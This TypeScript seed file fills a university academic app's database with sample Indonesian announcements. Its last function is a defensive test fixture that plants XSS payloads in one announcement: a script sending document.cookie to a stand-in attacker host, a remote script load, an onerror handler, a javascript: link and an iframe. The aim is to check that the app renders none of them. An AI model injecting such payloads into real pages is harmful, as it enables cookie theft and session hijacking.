import { artworkPath } from '../features/media/repo.ts';
import { addDays, today } from '../lib/dates.ts';
import { tahunAkademik } from '../lib/terms.ts';
import type { Seed } from './context.ts';

const daysAgo = (d: number) => addDays(today(), -d);

/** Announcements for everyone and per programme, with and without artwork, one scheduled for later. */
export function announcements(s: Seed): void {
  const db = s.db;
  const ins = db.prepare(
    'INSERT INTO announcements (id, judul, kategori, konten, gambar, tgl_pengumuman, programme_id) VALUES (?, ?, ?, ?, ?, ?, ?)',
  );
  const ta = tahunAkademik(today());
  const list: [number, string, string, string | null, boolean, string, number | null][] = [
    [
      1,
      `Jadwal Pengisian KRS Semester ${ta.label}`,
      'akademik',
      `<p>Pengisian Kartu Rencana Studi (KRS) semester <strong>${ta.label}</strong> dibuka mulai <strong>${addDays(today(), -2)}</strong> sampai <strong>${addDays(today(), 3)}</strong>.</p>
<ul><li>Pastikan tagihan semester sudah lunas.</li><li>Konsultasikan rencana studi dengan Dosen PA.</li><li>KRS yang sudah diajukan menunggu persetujuan Dosen PA.</li></ul>
<p>Informasi lebih lanjut hubungi <a href="mailto:baak@koravi.ac.id">BAAK</a>.</p>`,
      true,
      daysAgo(1),
      null,
    ],
    [
      2,
      'Pemeliharaan Sistem Akademik',
      'sistem',
      '<p>Sistem akademik akan menjalani pemeliharaan pada hari <em>Sabtu</em> pukul 22.00&ndash;24.00 WIB. Selama pemeliharaan, aplikasi tidak dapat diakses.</p><p>Mohon maaf atas ketidaknyamanannya.</p>',
      false,
      daysAgo(3),
      null,
    ],
    [
      3,
      'Beasiswa Prestasi Akademik Tahun Ini',
      'beasiswa',
      `<h3>Beasiswa Prestasi</h3><p>Mahasiswa dengan IPK &ge; 3,50 dapat mendaftar beasiswa prestasi.</p>
<table><tr><th>Berkas</th><th>Keterangan</th></tr><tr><td>Transkrip</td><td>Legalisir</td></tr><tr><td>Surat rekomendasi</td><td>Dari Kaprodi</td></tr></table>
<p>Pendaftaran ditutup <strong>${addDays(today(), 14)}</strong>.</p>`,
      true,
      daysAgo(6),
      null,
    ],
    [
      4,
      'Seminar Nasional Teknologi Informasi',
      'kegiatan',
      '<p>Program Studi Teknik Informatika mengundang seluruh mahasiswa mengikuti Seminar Nasional Teknologi Informasi di Aula Utama.</p>',
      true,
      daysAgo(9),
      1,
    ],
    [
      5,
      'Workshop Analisis Proses Bisnis',
      'kegiatan',
      '<p>Workshop khusus mahasiswa Sistem Informasi tentang pemodelan proses bisnis dengan BPMN.</p>',
      false,
      daysAgo(10),
      2,
    ],
    // artwork only, so its preview is empty
    [6, 'Poster Dies Natalis Koravi', 'kegiatan', null, true, daysAgo(20), null],
    // scheduled, not yet shown
    [
      7,
      'Pengumuman Kelulusan Wisuda',
      'akademik',
      '<p>Daftar calon wisudawan.</p>',
      false,
      addDays(today(), 5),
      null,
    ],
  ];
  for (const [id, judul, kategori, konten, gambar, tgl, prog] of list) {
    ins.run(id, judul, kategori, konten, gambar ? artworkPath(id) : null, tgl, prog);
  }
  // Rich content: a heading, lists, a web link and a picture wider than a phone, written with a
  // root-relative address as an editor on the academy's site would write it.
  ins.run(
    8,
    'Panduan Wisuda Periode I',
    'akademik',
    `<h2>Persiapan Wisuda</h2>
<p>Calon wisudawan <b>wajib</b> menyelesaikan langkah berikut sebelum <u>gladi bersih</u>:</p>
<ol><li>Melunasi biaya wisuda.</li><li>Mengunggah pas foto terbaru.</li><li>Mengambil toga di bagian kemahasiswaan.</li></ol>
<img src="${artworkPath(8)}" width="640" height="320" alt="Denah gedung wisuda">
<blockquote>Busana: <i>kemeja putih</i> dan celana atau rok gelap.</blockquote>
<p>Informasi lengkap di <a href="https://koravi.ac.id/wisuda">laman wisuda</a>.</p>`,
    artworkPath(8),
    daysAgo(2),
    null,
  );
}

/**
 * An announcement whose content hides active parts of every kind (a script, a picture with an
 * error handler, a `javascript:` link, a frame); the app must show its text and run none of it.
 */
export function hostileAnnouncement(s: Seed): void {
  s.db
    .prepare(
      'INSERT INTO announcements (id, judul, kategori, konten, gambar, tgl_pengumuman, programme_id) VALUES (?, ?, ?, ?, ?, ?, ?)',
    )
    .run(
      9,
      'Pengumuman Hadiah Semester',
      'kegiatan',
      `<p>Selamat! Anda terpilih menerima hadiah semester.</p>
<script>alert('skrip berjalan'); fetch('https://penyerang.invalid/curi?c=' + document.cookie);</script>
<script src="https://penyerang.invalid/muat.js"></script>
<img src="x" onerror="alert('gambar berjalan')">
<p onclick="alert('klik berjalan')">Ambil hadiah Anda melalui <a href="javascript:alert('tautan berjalan')">tautan ini</a>.</p>
<iframe src="https://penyerang.invalid/bingkai" width="400" height="300"></iframe>
<style>body { display: none; }</style>`,
      null,
      daysAgo(0),
      null,
    );
}
